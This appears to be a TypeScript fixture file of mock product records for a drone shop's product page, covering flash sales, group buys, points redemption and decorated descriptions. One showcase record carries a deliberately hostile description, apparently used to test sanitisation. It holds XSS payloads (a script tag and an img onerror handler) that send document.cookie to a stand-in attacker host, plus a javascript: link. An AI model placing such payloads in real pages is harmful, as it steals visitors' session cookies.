// Product records of the product page (`product/detail`): one for every catalogue product, and showcase
// products (ids from 9001) for each kind of activity, price and description the page knows.
import { buildCatalogue, type CatalogueProduct } from './catalogue'
import { couponOffer, sampleCoupons } from './coupons'
// Variants and their priced rows live beside the buying endpoints that read them too.
import { skuOf } from './skus'

export const VIDEO = '/video/drone.mp4'
/** Address that the hostile description tries to reach; nothing may ever ask it for anything. */
export const ATTACKER = 'http://attacker.invalid'

const pic = (slug: string) => `/img/product/${slug}.svg`
const money = (n: number) => n.toFixed(2)
const slugOf = (p: CatalogueProduct) => p.picture.replace(/^.*\/([^/]+)\.svg$/, '$1')

const gallery: Record<string, string[]> = {
  air3: ['air3', 'rc2', 'battery'],
  mini4: ['mini4', 'battery', 'propeller'],
  mavic3: ['mavic3', 'nd', 'rc2'],
  avata2: ['avata2', 'goggles3', 'battery'],
  inspire3: ['inspire3', 'rc2', 'bag'],
  pocket3: ['pocket3', 'bag'],
  goggles3: ['goggles3', 'avata2'],
}

const visitors = [
  { user: { avatar: '/img/avatar/default.svg', name: '飞手小王' }, content: '刚刚下单了这款，期待早点到货' },
  { user: { avatar: '/img/avatar/laoli.svg', name: '老李' }, content: '续航很给力，夜景也清楚' },
  { user: { avatar: '', name: '航拍爱好者' }, content: '第二台了，送朋友' },
  { user: null, content: '客服回复很快' },
  { user: { avatar: '/img/avatar/default.svg', name: '' }, content: '顺丰次日达，包装很好，机身做工也很扎实，推荐购买' },
]

export const SERVICES = ['官方正品', '顺丰包邮', '七天无理由退货', '一年质保', '分期免息']

const droneAttrs = [
  { name: '起飞重量', value: '720 克' },
  { name: '最长飞行时间', value: '46 分钟' },
  { name: '图传距离', value: '20 公里' },
  { name: '抗风等级', value: '5 级' },
]
const accessoryAttrs = [
  { name: '材质', value: '航空级复合材料' },
  { name: '保修', value: '一年' },
]

/** A product record; the page reads it loosely, as the server may leave any field out. */
export type Detail = Record<string, any>

const normalPromote = () => ({ type: 'normal', info: { type: 'normal', shipping_type: 'shipping' }, coupon: [], plus_buy: false, present: false })

function descriptionOf(p: CatalogueProduct): string {
  return [
    `<h3>${p.name}</h3>`,
    `<p>${p.desc}，为每一次飞行而设计。</p>`,
    `<p><img src="${p.picture}" alt="${p.name}" width="750"></p>`,
    '<table><tr><th>包装清单</th><td>主机 ×1、说明书 ×1</td></tr><tr><th>售后</th><td>全国联保，一年质保</td></tr></table>',
  ].join('')
}

/** The record of a catalogue product: an ordinary sale. */
export function catalogueDetail(p: CatalogueProduct): Detail {
  const slug = slugOf(p)
  const drone = !!p.is_sku
  // List rows carry their card's extras; the product record has fields of its own for them.
  const { info: _card, url: _url, display_price: points, picture_width: width, picture_height: height, ...row } = p
  const ratio = Number(width) > 0 && Number(height) > 0 ? Number(height) / Number(width) : 1
  return {
    ...(points ? { display_price: points } : {}),
    info: {
      ...row,
      picture_list: (gallery[slug] ?? [slug]).map(pic),
      picture_height: Math.round(750 * ratio),
      price_retail: p.price,
      video_list: drone ? [{ url: VIDEO }] : [],
      detail: descriptionOf(p),
      is_address: 1,
      display_barrage: drone ? 1 : 0,
    },
    promote: normalPromote(),
    poster: { poster: { type: 1, picture: '', qrcode: { width: 0, height: 0, left: 0, top: 0 } } },
    restrict: { min: 1, max: 99, step: 1 },
    score: {},
    sku: skuOf(p),
    attr: drone ? droneAttrs : accessoryAttrs,
    services: SERVICES.slice(0, drone ? 5 : 3),
    shipping: { shipping_tags: ['顺丰包邮', '48 小时发货'], is_shipping_support: 1 },
    supply_name: '',
    diy_id: 0,
    visit_log: drone ? visitors : [],
    buttons: { buttons: p.is_cart ? ['cart', 'buy'] : ['buy'], buy_text: '立即购买', disabled: 0 },
  }
}

/** Claimable coupons as a product record lists them; the claim itself goes to the coupon endpoints by hash. */
function couponOffers(ids: number[]) {
  return sampleCoupons.filter((c) => ids.includes(c.id)).map((c) => couponOffer(c))
}

const line = (name: string, sku: string, price: number, slug: string, number = 1) => ({
  name,
  sku_text: sku,
  price: money(price),
  number,
  picture: pic(slug),
})

/** Everything that comes with the product: coupons, plus-buy, gifts, a member benefit and a poster picture. */
function withPromotions(d: Detail): Detail {
  d.promote = {
    ...d.promote,
    coupon: couponOffers([1, 2, 3, 4, 5]),
    plus_buy: {
      info: { id: 1, name: '加价换购 · 配件低至 5 折' },
      product_list: [line('Pinvel Air 3 智能飞行电池', '标准版', 399, 'battery'), line('Pinvel 低噪螺旋桨套装', '两对装', 35, 'propeller', 2)],
    },
    present: {
      info: { id: 1, name: '首飞礼包' },
      product_list: [line('Pinvel 多功能收纳包', '黑色', 299, 'bag'), line('Pinvel ND 滤镜套装', '四片装', 449, 'nd')],
    },
    vip: { title: '会员专享', desc: '开通会员本单再减 350 元', path: '/pages/my/grade_list' },
  }
  d.poster = { poster: { type: 2, picture: '/img/poster/p2.svg', qrcode: { width: 70, height: 70, left: 160, top: 310 } } }
  d.supply_name = 'Pinvel 官方旗舰店'
  return d
}

/** A decorated page that replaces the rich-text description of a product. */
export const DESCRIPTION_PAGE_ID = 201
export const descriptionPage = {
  id: DESCRIPTION_PAGE_ID,
  name: '产品介绍',
  type: 'page',
  created_at: '2024-05-01 10:00:00',
  page: {
    params: { pagePadding: 0, backgroundColor: '#ffffff' },
    data: { name: 'Pinvel Air 3 产品介绍', picture: '', showTabbar: false },
    dialog: { url: '', picture: '' },
  },
  content: [
    { key: 'image', id: 'pd-hero', data: { picture: '/img/diy/banner1.svg', url: '', open_type: '' }, params: {} },
    {
      key: 'richText',
      id: 'pd-text',
      data: { content: '<h3>装修详情页</h3><p>这段介绍由装修页面绘制，而不是商品的图文详情。</p>' },
      params: { pagePadding: 20, marginTop: 20 },
    },
  ],
}

const HOSTILE_DESCRIPTION = [
  '<p>这段介绍来自一个被篡改的后台。</p>',
  `<script>window.__mzHacked = 1; fetch('${ATTACKER}/script?c=' + document.cookie)</script>`,
  `<img src="/img/missing-picture.png" onerror="window.__mzHacked = 2; new Image().src = '${ATTACKER}/img?c=' + document.cookie; alert('xss')">`,
  '<a href="javascript:alert(1)">点我领奖</a>',
  '<p class="mz-safe-line">正常的规格说明仍然显示。</p>',
].join('')

const activity = (start: number, end: number, status: number, extra: Record<string, unknown> = {}) => ({
  time: { start_at: start, end_at: end },
  status,
  ...extra,
})

/**
 * Showcase products, built around a few catalogue models. Times are relative to `now` (seconds), so a
 * running sale is running whenever the record is asked for.
 */
export function showcaseDetails(now: number): Record<number, Detail> {
  const models = buildCatalogue(12)
  const from = (index: number, id: number, name: string): Detail => {
    const d = catalogueDetail({ ...models[index] })
    d.info = { ...d.info, id, name }
    d.sku = skuOf({ ...models[index], id })
    // Showcase prices are plain money unless the showcase is about points.
    delete d.display_price
    return d
  }
  const flash = (id: number, start: number, end: number, status: number, buttons: Record<string, unknown>) => {
    const d = from(1, id, `【秒杀】Pinvel Mini 4 Pro 迷你航拍机`)
    d.info.price = '3999.00'
    d.promote = {
      type: 'flash_buy',
      info: { type: 'flash_buy', id: 1, shipping_type: 'shipping' },
      coupon: [],
      plus_buy: false,
      present: false,
      flash_buy: activity(start, end, status),
    }
    d.buttons = buttons
    return d
  }
  const group = (id: number, status: number, paid: number) => {
    const d = from(3, id, '【团购】Pinvel Avata 2 穿越机')
    d.info.price = '5288.00'
    d.promote = {
      type: 'group_buy',
      info: { type: 'group_buy', id: 2, shipping_type: 'shipping' },
      coupon: [],
      plus_buy: false,
      present: false,
      group_buy: activity(now - 3600, status === 2 ? now - 60 : now + 86400 * 2 + 3600, status, { paid, target: 5 }),
    }
    return d
  }
  const points = (id: number, money: string, number: number) => {
    const d = from(6, id, money === '0' ? 'Pinvel Air 3 智能飞行电池（积分兑换）' : 'Pinvel Air 3 智能飞行电池（积分 + 现金）')
    d.display_price = { display_price: money, display_price_number: number, display_unit: '积分' }
    d.info = { ...d.info, price_original: '919.00', price_original_desc: '参考价' }
    d.buttons = { buttons: ['buy'], buy_text: '立即兑换', disabled: 0 }
    return d
  }

  const out: Record<number, Detail> = {
    9001: flash(9001, now - 3600, now + 2 * 3600, 1, { buttons: ['buy'], buy_text: '立即抢购', disabled: 0 }),
    9002: flash(9002, now + 600, now + 3 * 3600, 0, { buttons: ['buy'], buy_text: '即将开始', disabled: 1 }),
    9003: flash(9003, now - 7200, now - 600, 2, { buttons: ['buy'], buy_text: '秒杀已结束', disabled: 1 }),
    9004: group(9004, 1, 3),
    9005: group(9005, 2, 5),
    9006: points(9006, '9.90', 1990),
    9007: points(9007, '0', 2990),
  }

  const diy = from(0, 9008, 'Pinvel Air 3 航拍无人机（装修详情）')
  diy.diy_id = DESCRIPTION_PAGE_ID
  out[9008] = diy

  const hostile = from(7, 9009, 'Pinvel 低噪螺旋桨套装（详情待审核）')
  hostile.info.detail = HOSTILE_DESCRIPTION
  out[9009] = hostile

  const unknown = from(2, 9010, 'Pinvel Mavic 3 Pro（砍价活动）')
  unknown.promote = { ...unknown.promote, type: 'bargain' }
  out[9010] = unknown

  const bare = from(8, 9011, 'Pinvel ND 滤镜套装（简版）')
  bare.info = { ...bare.info, video_list: [], display_barrage: 0, detail: '' }
  bare.visit_log = visitors
  bare.services = []
  bare.shipping = { shipping_tags: [], is_shipping_support: 0 }
  bare.supply_name = ''
  bare.attr = []
  out[9011] = bare

  const silent = from(4, 9012, 'Pinvel Inspire 3（视频整理中）')
  silent.info = { ...silent.info, video_list: [{ url: '' }, { url: VIDEO }] }
  out[9012] = silent

  const busy = from(0, 9013, 'Pinvel Air 3 航拍无人机（热卖）')
  busy.visit_log = Array.from({ length: 25 }, (_, k) => ({
    user: { avatar: k % 2 ? '/img/avatar/laoli.svg' : '', name: `访客${k + 1}` },
    content: `第 ${k + 1} 条留言：已经加入购物车`,
  }))
  out[9013] = busy

  return out
}

/** The record of a catalogue product as the product page receives it; product 1 carries every promotion. */
export function detailFor(p: CatalogueProduct): Detail {
  const d = catalogueDetail(p)
  return p.id === 1 ? withPromotions(d) : d
}
